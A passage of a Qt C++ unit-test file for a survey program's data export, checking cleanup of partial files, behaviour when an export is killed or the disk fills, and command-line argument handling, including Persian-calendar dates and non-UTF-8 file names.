        QVERIFY(ExportText::persian(finished, target).contains(QStringLiteral("نوشته نشد")));
        QCOMPARE(contents(target), QByteArray("earlier"));
    } else {
        // More than 100 bytes means the rows arrived in place of the seven-byte "earlier". Mode
        // 0600 and a folder holding only the target show that the export left no other file.
        QVERIFY(contents(target).size() > 100);
        QCOMPARE(modeOf(target), 0600u);
        QCOMPARE(leftovers(shared), QStringList{name});
    }
}

// What a killed export left beside its target (a hidden ".NAME.XXXXXX.partial" of this user) is
// removed by the next export to that folder. Nothing else is: other files with "partial" in
// their names, links, folders, other users' files, and the file of an export still running.
void TestExport::nextExportRemovesOnlyOurLeftovers_data()
{
    // The three rows marked removed are hidden and name csv, xlsx or sav in either case, then a
    // six-character part, then end in ".partial". Each kept file row breaks one of these. The
    // link, folder, fifo and other user's rows keep a matching name but are not this user's
    // regular file.
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("kind");
    QTest::addColumn<bool>("removed");
    const auto row = [](const char* name, const char* kind, bool removed) {
        QTest::newRow(qPrintable(QStringLiteral("%1 %2").arg(kind, name)))
            << QString::fromUtf8(name) << QString::fromLatin1(kind) << removed;
    };
    row(".killed.csv.Ab3dE9.partial", "file", true);
    row(".KILLED.XLSX.zz9ZZ0.partial", "file", true);
    row(".نام.sav.000000.partial", "file", true);
    row("notes.partial.txt", "file", false);
    row("thesis.partial", "file", false);
    row(".killed.csv.partial", "file", false);
    row(".killed.txt.Ab3dE9.partial", "file", false);
    row(".killed.csv.Ab3dE9.partial.bak", "file", false);
    row(".killed.csv.Ab3d.partial", "file", false);
    row("killed.csv.Ab3dE9.partial", "file", false);
    row(".link.csv.Ab3dE9.partial", "link", false);
    row(".folder.csv.Ab3dE9.partial", "folder", false);
    row(".fifo.csv.Ab3dE9.partial", "fifo", false);
    row(".other.csv.Ab3dE9.partial", "other user's", false);
    // This row has no name: the path becomes whatever partial the running export creates, read
    // after start.
    row("", "running export's", false);
}

void TestExport::nextExportRemovesOnlyOurLeftovers()
{
    QFETCH(QString, name);
    QFETCH(QString, kind);
    QFETCH(bool, removed);
    TestHome home;
    ExportFixture::write();
    const NamedPartials way(true);
    const QString folder = home.file(QStringLiteral("out"));
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("out")));
    const QString linked = home.file(QStringLiteral("linked.csv"));
    Export running(Questionnaires::standard());
    QString path = folder + QLatin1Char('/') + name;
    const QByteArray native = QFile::encodeName(path);
    if (kind == QLatin1String("file") || kind == QLatin1String("other user's")) {
        writeFile(path, "Code,FName\r\nA-01,علی\r\n");
        // Only root may give a file to a different owner, so elsewhere the other user's row is
        // skipped.
        if (kind != QLatin1String("file") && ::chown(native.constData(), 12345, 12345) != 0)
            QSKIP("another user's file can only be made by root");
    } else if (kind == QLatin1String("link")) {
        writeFile(linked, "a file of the user's");
        QVERIFY(QFile::link(linked, path));
    } else if (kind == QLatin1String("folder")) {
        QVERIFY(QDir(folder).mkdir(name));
    } else if (kind == QLatin1String("fifo")) {
        // mkfifo makes a named pipe with mode 0600.
        QCOMPARE(::mkfifo(native.constData(), 0600), 0);
    } else {
        QVERIFY(!running.start(folder + QStringLiteral("/running.csv"), {}));
        QCOMPARE(partialsIn(folder).size(), 1);
        path = folder + QLatin1Char('/') + partialsIn(folder).constFirst();
    }
    QVERIFY(exportTo(folder + QStringLiteral("/next.csv")));
    // exists() follows links, so a dangling link reads as missing, and isSymLink makes a link
    // count as present. Removed therefore means neither a file nor a link is left at the path.
    QCOMPARE(!QFileInfo(path).exists() && !QFileInfo(path).isSymLink(), removed);
    if (kind == QLatin1String("link"))
        QCOMPARE(contents(linked), QByteArray("a file of the user's"));
    if (kind == QLatin1String("running export's")) {
        // The export started first must still finish and write the header plus every expected row,
        // so the other export left its partial alone.
        while (!running.atEnd())
            QVERIFY(!running.writeSome(1000));
        QVERIFY(!running.finish());
        QCOMPARE(csvRecords(folder + QStringLiteral("/running.csv")).size(),
                 expectedRows().size() + 1);
    }
}

// A real `senvora --export` killed while it writes a large file: nothing with the rows stays
// in the folder, or (where the file system makes no unnamed files) what stays is gone after the
// next export to that folder.
void TestExport::killedExportLeavesNoRows_data()
{
    QTest::addColumn<bool>("named");
    QTest::newRow("unnamed file") << false;
    QTest::newRow("named partial") << true;
}

// Runs the real program in a child with 200,000 extra administrations, so the file is caught while
// it is being written. It kills the child with SIGKILL, which gives it no chance to clean up, then
// checks what is left and that a second run clears it.
void TestExport::killedExportLeavesNoRows()
{
    QFETCH(bool, named);
    TestHome home;
    // The file is written the same way from every store, so the test runs only on the subject file
    // store.
    if (Database::isServer(Database::File::Subjects))
        QSKIP("the file is written alike from every store; the subject file fills fastest");
    ExportFixture::write();
    ExportFixture::addMany(200000, QStringLiteral("2026-05-05T10:00:00+03:30"),
                           QStringLiteral("101010101010101"));
    // The test's own database handles are closed before another process opens the same store.
    Database::closeAll();
    const QString folder = home.file(QStringLiteral("stick"));
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("stick")));
    QProcessEnvironment environment = environmentFor(home.path());
    if (named)
        environment.insert(QStringLiteral("SENVORA_EXPORT_NAMED_PARTIAL"), QStringLiteral("1"));
    QProcess program;
    program.setProcessEnvironment(environment);
    program.start(QStringLiteral(SENVORA_EXECUTABLE),
                  {QStringLiteral("--export"), folder + QStringLiteral("/killed.csv")});
    QVERIFY(program.waitForStarted());
    const qint64 pid = program.processId();
    // The child counts as writing once any regular file it has open in the folder, named or not,
    // has grown past zero bytes.
    const auto writing = [&] {
        const QList<qint64> sizes = sizesOpenIn(pid, folder);
        return std::any_of(sizes.cbegin(), sizes.cend(), [](qint64 size) { return size > 0; });
    };
    // Polls for up to two minutes.
    QTRY_VERIFY_WITH_TIMEOUT(writing(), 120000);
    QCOMPARE(::kill(static_cast<pid_t>(pid), SIGKILL), 0);
    QVERIFY(program.waitForFinished(60000));
    // SIGKILL ends the child abnormally, which QProcess reports as CrashExit.
    QCOMPARE(program.exitStatus(), QProcess::CrashExit);
    QVERIFY(!QFileInfo::exists(folder + QStringLiteral("/killed.csv")));
    // An unnamed file goes with the killed process, while a named partial stays, exactly one of
    // them.
    QCOMPARE(partialsIn(folder).size(), named ? 1 : 0);
    const CommandResult next =
        run(home.path(), {QStringLiteral("--export"), folder + QStringLiteral("/next.csv"),
                          QStringLiteral("--group"), QStringLiteral("A")});
    QVERIFY2(next.status == 0, qPrintable(next.err));
    // The second run, filtered to group A, must succeed and leave next.csv as the only entry, so a
    // named partial from the killed run is gone too.
    QCOMPARE(leftovers(folder), QStringList{QStringLiteral("next.csv")});
}

void TestExport::unwritableTargetLeavesNoFile_data()
{
    // Each target must fail: a folder that does not exist, a name already taken by a folder
    // (DBM.xlsx, made by the test), and names with no known extension.
    QTest::addColumn<QString>("target");
    QTest::newRow("missing folder") << QStringLiteral("no-such-folder/out.csv");
    QTest::newRow("a folder") << QStringLiteral("DBM.xlsx");
    QTest::newRow("unknown extension") << QStringLiteral("out.txt");
    QTest::newRow("no extension") << QStringLiteral("out");
}

void TestExport::unwritableTargetLeavesNoFile()
{
    QFETCH(QString, target);
    TestHome home;
    ExportFixture::write();
    // Made before the listing, so it is part of before; the result of mkdir is not checked.
    QDir(home.path()).mkdir(QStringLiteral("DBM.xlsx"));
    const QStringList before = leftovers(home.path());
    Failure problem;
    QVERIFY(!exportTo(home.file(target), {}, &problem));
    // Both message languages must give a text for the failure.
    QVERIFY(!ExportText::persian(problem, home.file(target)).isEmpty());
    QVERIFY(!ExportText::english(problem, home.file(target)).isEmpty());
    // isFile is false for a folder as well as for nothing, so the folder row passes while DBM.xlsx
    // stays a folder.
    QVERIFY(!QFileInfo(home.file(target)).isFile());
    // The home must hold exactly the entries it held before, so no partial or other file was left.
    QCOMPARE(leftovers(home.path()), before);
}

void TestExport::fullDiskLeavesEarlierFileIntact_data()
{
    QTest::addColumn<QString>("name");
    QTest::newRow("csv") << QStringLiteral("out.csv");
    QTest::newRow("xlsx") << QStringLiteral("out.xlsx");
    QTest::newRow("sav") << QStringLiteral("out.sav");
}

// A disk that fills up during the export: a small memory file system (root only).
void TestExport::fullDiskLeavesEarlierFileIntact()
{
    // The target sits on a 64 KiB tmpfs mounted for the test, with a small earlier file under its
    // name. The export must run out of room, report Unwritten, keep the earlier bytes and leave no
    // other entry.
    QFETCH(QString, name);
    TestHome home;
    ExportFixture::write();
    // Enough rows to overflow 64 KiB in every format.
    ExportFixture::addMany(3000, QStringLiteral("2026-05-05T10:00:00+03:30"),
                           QStringLiteral("101010101010101"));
    const QString disk = home.file(QStringLiteral("small-disk"));
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("small-disk")));
    // Mounting needs root; otherwise the row is skipped.
    if (::mount("tmpfs", QFile::encodeName(disk).constData(), "tmpfs", 0, "size=64k") != 0)
        QSKIP("a small file system can only be mounted by root");
    // The guard unmounts even when a check below returns early.
    const auto unmount = qScopeGuard([&] { ::umount(QFile::encodeName(disk).constData()); });
    const QString target = disk + QLatin1Char('/') + name;
    {
        // Closed at the end of this block, so its seven bytes are written before the export
        // starts.
        QFile earlier(target);
        QVERIFY(earlier.open(QIODevice::WriteOnly));
        earlier.write("earlier");
    }
    Failure problem;
    QVERIFY(!exportTo(target, {}, &problem));
    QCOMPARE(problem.kind, Failure::Kind::Unwritten);
    QVERIFY(ExportText::persian(problem, target).contains(QStringLiteral("نوشته نشد")));
    QCOMPARE(contents(target), QByteArray("earlier"));
    // Only the target's name may remain in the folder, with no partial beside it.
    QCOMPARE(leftovers(disk), QStringList{name});
}

void TestExport::commandLineExports()
{
    // Runs the program once per format, each with an absolute target in the home. It checks the
    // exit status, that the output names the number of rows, and that the file is not empty; the
    // CSV is then compared cell by cell.
    TestHome home;
    ExportFixture::write();
    Database::closeAll();
    for (const QString& name :
         {QStringLiteral("cli.csv"), QStringLiteral("cli.xlsx"), QStringLiteral("cli.sav")}) {
        const CommandResult result =
            senvora(home.path(), {QStringLiteral("--export"), home.file(name)});
        QVERIFY2(result.status == 0, qPrintable(result.err));
        QVERIFY(result.out.contains(QString::number(expectedRows().size())));
        QVERIFY(QFileInfo(home.file(name)).size() > 0);
    }
    compareTables(csvRecords(home.file(QStringLiteral("cli.csv"))).mid(1),
                  mapped(expectedRows(), asCsv));
    // 1405/09/20 is 11 December 2026; group A's administrations of that day.
    const CommandResult filtered =
        senvora(home.path(), {QStringLiteral("--export"), home.file(QStringLiteral("day.csv")),
                              QStringLiteral("--group"), QStringLiteral("A"),
                              QStringLiteral("--from"), QStringLiteral("1405/9/20"),
                              QStringLiteral("--to"), QStringLiteral("1405/09/20")});
    QVERIFY2(filtered.status == 0, qPrintable(filtered.err));
    // The --from date without a leading zero and the --to date with one name the same day, and the
    // result must equal expectedRows for group A on that day.
    compareTables(
        csvRecords(home.file(QStringLiteral("day.csv"))).mid(1),
        mapped(expectedRows(QStringLiteral("A"), QDate(2026, 12, 11), QDate(2026, 12, 11)), asCsv));
    // That filter holds exactly one expected row, so the comparison above checks a real row and
    // not just an empty file.
    QCOMPARE(expectedRows(QStringLiteral("A"), QDate(2026, 12, 11), QDate(2026, 12, 11)).size(), 1);
    const CommandResult help = senvora(home.path(), {QStringLiteral("--help")});
    // --help exits with 0 and prints its text on standard output.
    QCOMPARE(help.status, 0);
    // The options, and where the program folder is: the three places in their order.
    for (const char* text : {"--export", "--group", "--from", "--to", "SENVORA_HOME",
                             "holds a DBM folder", "~/.local/share/Senvora", "relative FILE"})
        QVERIFY2(help.out.contains(QLatin1String(text)), text);
    const auto at = [&help](const char* text) { return help.out.indexOf(QLatin1String(text)); };
    // The places must be described in this order: SENVORA_HOME first, then a folder that holds
    // DBM, then the per-user data folder.
    QVERIFY(at("SENVORA_HOME") < at("holds a DBM folder"));
    QVERIFY(at("holds a DBM folder") < at(".local/share/Senvora"));
}

void TestExport::commandLineRefuses_data()
{
    // Each row gives the arguments, a text the refusal must contain, and a file that must not
    // exist afterwards.
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<QString>("named"); // what the message must name
    QTest::addColumn<QString>("file");  // the file that must not appear
    QTest::newRow("bad month") << QStringList{"--export", "x.csv", "--from", "1405/13/01"}
                               << "1405/13/01"
                               << "x.csv";
    QTest::newRow("no such day") << QStringList{"--export", "x.csv", "--to", "1403/12/31"}
                                 << "1403/12/31"
                                 << "x.csv";
    QTest::newRow("not a date") << QStringList{"--export", "x.csv", "--to", "yesterday"}
                                << "yesterday"
                                << "x.csv";
    QTest::newRow("from after to")
        << QStringList{"--export", "x.csv", "--from", "1405/02/01", "--to", "1405/01/01"}
        << "--from"
        << "x.csv";
    QTest::newRow("unknown group") << QStringList{"--export", "x.csv", "--group", "Q'Z"} << "Q'Z"
                                   << "x.csv";
    QTest::newRow("unknown extension") << QStringList{"--export", "x.pdf"} << "pdf"
                                       << "x.pdf";
    QTest::newRow("missing folder") << QStringList{"--export", "nowhere/x.csv"} << "x.csv"
                                    << "nowhere/x.csv";
    QTest::newRow("unknown option") << QStringList{"--export", "x.csv", "--colour"} << "colour"
                                    << "x.csv";
    QTest::newRow("filter alone") << QStringList{"--group", "A"} << "--group"
                                  << "x.csv";
    QTest::newRow("no file") << QStringList{"--export"} << "--export"
                             << "x.csv";
    QTest::newRow("no group") << QStringList{"--export", "x.csv", "--group"} << "--group"
                              << "x.csv";
    QTest::newRow("stray argument") << QStringList{"--export", "x.csv", "y.csv"} << "y.csv"
                                    << "x.csv";
}

void TestExport::commandLineRefuses()
{
    QFETCH(QStringList, arguments);
    QFETCH(QString, named);
    QFETCH(QString, file);
    TestHome home;
    ExportFixture::write();
    Database::closeAll();
    // File names (a dot, no slash, not starting with 1) and names under nowhere/ are made absolute
    // in the test home, while dates, options and the group stay as given. So "x.csv" becomes a
    // path in the home, and "1405/13/01" is left alone.
    for (QString& argument : arguments) {
        if (argument.contains(QLatin1Char('.')) && !argument.contains(QLatin1Char('/')) &&
            !argument.startsWith(QLatin1Char('1')))
            argument = home.file(argument);
        else if (argument.startsWith(QLatin1String("nowhere/")))
            argument = home.file(argument);
    }
    const CommandResult result = senvora(home.path(), arguments);
    QVERIFY(result.status != 0);
    // The refusal must name the offending value or option and be one line in both languages.
    QVERIFY2(result.err.contains(named), qPrintable(result.err));
    QVERIFY2(isOneRefusalLine(result.err), qPrintable(result.err));
    // file is resolved in the home just as the arguments were, so this checks the path the program
    // was given.
    QVERIFY(!QFileInfo::exists(home.file(file)));
}

// A relative file name is the caller's: it is written in the folder the program was started in,
// not in the program folder.
void TestExport::commandLineExportsBesideTheCaller()
{
    // Runs the program in the working folder caller with relative names, one of them in a
    // subfolder. Each file must appear under caller, the output must name its absolute path, and
    // nothing may appear under the same relative name in the home.
    TestHome home;
    ExportFixture::write();
    Database::closeAll();
    QVERIFY(QDir(home.path()).mkpath(QStringLiteral("caller/sub")));
    const QString caller = home.file(QStringLiteral("caller"));
    for (const QString& name : {QStringLiteral("rel.csv"), QStringLiteral("sub/rel.xlsx")}) {
        const CommandResult result = run(home.path(), {QStringLiteral("--export"), name}, caller);
        QVERIFY2(result.status == 0, qPrintable(result.err));
        QVERIFY2(result.out.contains(caller + QLatin1Char('/') + name), qPrintable(result.out));
        QVERIFY(QFileInfo(caller + QLatin1Char('/') + name).size() > 0);
        QVERIFY(!QFileInfo::exists(home.file(name)));
    }
}

// A file name in bytes that are not UTF-8 cannot be written under that name: it is refused,
// and nothing is written under a name of replacement characters.
void TestExport::commandLineRefusesNonUtf8Name()
{
    TestHome home;
    ExportFixture::write();
    Database::closeAll();
    QVERIFY(QDir(home.path()).mkdir(QStringLiteral("caller")));
    const QString caller = home.file(QStringLiteral("caller"));
    // /bin/sh builds the file name: printf turns the octal escapes into two raw bytes that are not
    // valid UTF-8. exec then starts the program, passed in as $0, in the shell's place with that
    // name as its argument.
    const CommandResult result =
        run(home.path(),
            {QStringLiteral("-c"),
             QStringLiteral("exec \"$0\" --export \"$(printf 'out\\377\\376.csv')\""),
             QStringLiteral(SENVORA_EXECUTABLE)},
            caller, QStringLiteral("/bin/sh"));
    // status > 0 means a normal exit with an error code, not a crash or a time-out, which give -1.
    QVERIFY(result.status > 0);
    QVERIFY2(isOneRefusalLine(result.err), qPrintable(result.err));
    QVERIFY2(result.err.contains(QLatin1String("UTF-8")), qPrintable(result.err));
    // The caller folder must stay empty and the home must hold no entry with "out" in its name, so
    // no file was written under a name of replacement characters.
    QCOMPARE(leftovers(caller), QStringList());
    QCOMPARE(leftovers(home.path()).filter(QStringLiteral("out")), QStringList());
}

// QTEST_MAIN supplies main, which runs every test slot. The moc file is included because
// TestExport is declared with Q_OBJECT in this .cpp file.
QTEST_MAIN(TestExport)
#include "tst_export.moc"
